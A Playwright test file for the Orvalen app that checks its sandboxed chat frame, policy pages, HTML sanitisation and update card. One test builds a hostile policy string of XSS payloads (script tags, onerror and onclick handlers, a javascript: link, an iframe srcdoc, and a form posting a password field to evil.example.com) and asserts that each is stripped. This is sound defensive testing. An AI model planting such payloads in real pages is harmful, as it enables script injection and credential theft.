/*
 * Checks what the app does with content that reaches it from elsewhere: the chat in its frame, a
 * policy text and an update package. Answers are prepared in the mock before the page that asks
 * for them is opened, with offer setting the edition and a script replacing a policy text. The
 * reset before each test keeps such a set-up from reaching the next one.
 */
import { expect, test, type APIRequestContext, type Page } from './fixtures'
import { followMockClock } from './clock'
import { signIn } from './session'

// Chat page, policy viewer and the update card on the built app with the mock backend.

const topPage = (page: Page) => page.locator('section.orv-page:visible')

// The hostile policy text's picture points at a port no browser loads; the broken update package is missing on purpose.
test.use({ allowConsole: /net::ERR_UNSAFE_PORT|\/downloads\/broken-/ })

/**
 * Fills in a whole Android edition; `edition` is spread last, so a test names only the fields it
 * cares about, here the package's download_url.
 */
const offer = (request: APIRequestContext, edition: Record<string, unknown>) =>
  request.post('/__mock/setEditions', {
    data: { editions: [{ os: 'android', version: '4.1.1', note: '新增了更多精彩功能', edition_type: 1, apk: '', apple_id: '', ...edition }] },
  })

test.beforeEach(async ({ request }) => {
  await request.post('/__mock/reset')
})

test('the centre button opens the chat page, which loads the chat in a sandboxed frame', async ({ page }) => {
  await page.goto('/pages/index/index')
  await page.getByTestId('tab-centre').click()
  await expect(page).toHaveURL(/\/pages\/webview2\/webview2\?url=/)
  const frame = topPage(page).locator('iframe')
  await expect(frame).toHaveAttribute('src', /\/chat\.html$/)
  // Without allow-same-origin a sandboxed frame gets an opaque origin, whatever address it was
  // loaded from. Splitting at the spaces compares whole tokens.
  expect((await frame.getAttribute('sandbox'))?.split(' ')).not.toContain('allow-same-origin')
  const chat = topPage(page).frameLocator('iframe')
  await expect(chat.getByText('Orvalen 在线客服')).toBeVisible()
  await chat.getByLabel('消息').fill('请问什么时候发货')
  await chat.getByRole('button', { name: '发送' }).click()
  await expect(chat.getByText('请问什么时候发货')).toBeVisible()
  // The frame cannot reach the app's storage, so it cannot read the sign-in token.
  expect(
    await page.frames()[1].evaluate(() => {
      // For an opaque origin the localStorage getter itself throws, which typeof does not prevent,
      // so the catch is the way out expected here.
      try {
        return typeof window.localStorage
      } catch {
        return 'denied'
      }
    }),
  ).toBe('denied')
})

test('a policy page shows its text with its title; a type without a row asks nothing', async ({ page, request }) => {
  await page.goto('/bundle/pages/server_explan/server_explan?type=1')
  await expect(topPage(page).getByTestId('title-text')).toHaveText('隐私政策')
  await expect(topPage(page).locator('.server-explan__content h3')).toHaveText('Orvalen 隐私政策')
  await expect(topPage(page).locator('.server-explan__content li')).toHaveCount(3)

  await page.goto('/bundle/pages/server_explan/server_explan?type=8')
  await expect(topPage(page).getByTestId('title-text')).toHaveText('服务政策')
  // The box has to exist for this to pass, so the page was drawn and merely has no text.
  await expect(topPage(page).locator('.server-explan__content')).toBeEmpty()
  const log = (await (await request.get('/__mock/log')).json()) as { path: string }[]
  // The log covers both visits: the single call belongs to type 1, and a call made for type 8
  // would stand beside it.
  expect(log.filter((e) => e.path.startsWith('policy/')).map((e) => e.path)).toEqual(['policy/privacy'])
})

test('a hostile policy text loses every script, event attribute and javascript: link in the browser', async ({ page, request }) => {
  const hostile =
    '<p>正文</p><script>window.stolen = 1</script><img src="https://127.0.0.1:9/x.png" onerror="window.stolen = 2">' +
    '<a href="javascript:window.stolen = 3">点我</a><svg><script>window.stolen = 4</script></svg>' +
    '<form action="https://evil.example.com"><input name="pwd"><button>提交</button></form>' +
    '<p style="position:fixed;inset:0" onclick="window.stolen = 5">遮罩</p><iframe srcdoc="<script>parent.stolen = 6</script>"></iframe>'
  // Takes the place of the answer to the call that type 0 makes, so it must be set before the page
  // is opened.
  await request.post('/__mock/script', { data: { path: 'policy/service', answers: [{ code: 1, data: { content: hostile } }] } })
  await page.goto('/bundle/pages/server_explan/server_explan?type=0')
  const box = topPage(page).locator('.server-explan__content')
  // innerHTML below is read once and does not retry, so this first waits until the text has been
  // drawn.
  await expect(box.locator('p').first()).toHaveText('正文')
  const html = await box.innerHTML()
  expect(html).not.toMatch(/<script|<svg|<iframe|<form|<input|onerror|onclick|style=|javascript:/i)
  // The link and the second paragraph would act only when clicked, so both are clicked before the
  // last check. Their text outlives the stripping, which takes away just the parts that run.
  await box.locator('a', { hasText: '点我' }).click()
  await box.getByText('遮罩').click()
  // Each script in the text would leave its own number from 1 to 6, so a failure also tells which
  // one ran.
  expect(await page.evaluate(() => (window as unknown as { stolen?: number }).stolen)).toBeUndefined()
})

test('signed in, an offered update shows the card; installing a resource package reloads the app', async ({ page, request }) => {
  // Update checks are made only for a signed-in member, so the sign-in has to come before the page
  // is opened.
  await signIn(page, request)
  await offer(request, { download_url: '/downloads/orvalen-4.1.1.wgt' })
  await page.goto('/pages/index/index')
  const card = page.getByRole('dialog', { name: '版本更新' })
  await expect(card).toBeVisible()
  await expect(card).toContainText('发现新版本 V4.1.1')
  await expect(card).toContainText('新增了更多精彩功能')

  // A mark on window lasts as long as its document. Finding it gone afterwards proves a real
  // reload, which a mere change of route would not bring about.
  await page.evaluate(() => ((window as unknown as { beforeRestart: boolean }).beforeRestart = true))
  await card.getByRole('button', { name: '立即更新' }).click()
  const alert = page.locator('.van-dialog').filter({ hasText: '应用资源下载完成！' })
  await expect(alert).toBeVisible()
  // The wait is set up before the tap, since one begun after it could miss a load event that had
  // already fired.
  const reloaded = page.waitForEvent('load')
  await alert.getByRole('button', { name: '确定' }).click()
  await reloaded
  expect(await page.evaluate(() => (window as unknown as { beforeRestart?: boolean }).beforeRestart)).toBeUndefined()
})

test('a failed download says "下载出错" and the member may tap again; signed out, nothing is checked', async ({ page, request }) => {
  await offer(request, { download_url: '/downloads/broken-4.1.1.wgt' })
  const checks: string[] = []
  // Listens from before the first page is opened, so an early check cannot slip past.
  page.on('request', (r) => void (r.url().includes('/api/upgrade/app') && checks.push(r.url())))
  await followMockClock(page, request)
  await page.goto('/pages/index/index')
  await expect(page.getByTestId('tab-bar')).toBeVisible()
  // The page's timers of the next second run at once: a check would have started.
  await page.clock.runFor(1000)
  await expect(page.getByRole('dialog', { name: '版本更新' })).toHaveCount(0)
  // A card that is not there might only be late; an empty list shows that nothing was asked.
  expect(checks).toEqual([])

  await signIn(page, request)
  // The offer made at the top still stands, so this reload, now signed in, brings up the card.
  await page.reload()
  const card = page.getByRole('dialog', { name: '版本更新' })
  const button = card.getByRole('button', { name: '立即更新' })
  await button.click()
  await expect(page.getByText('下载出错')).toBeVisible()
  await expect(button).toBeEnabled()
})
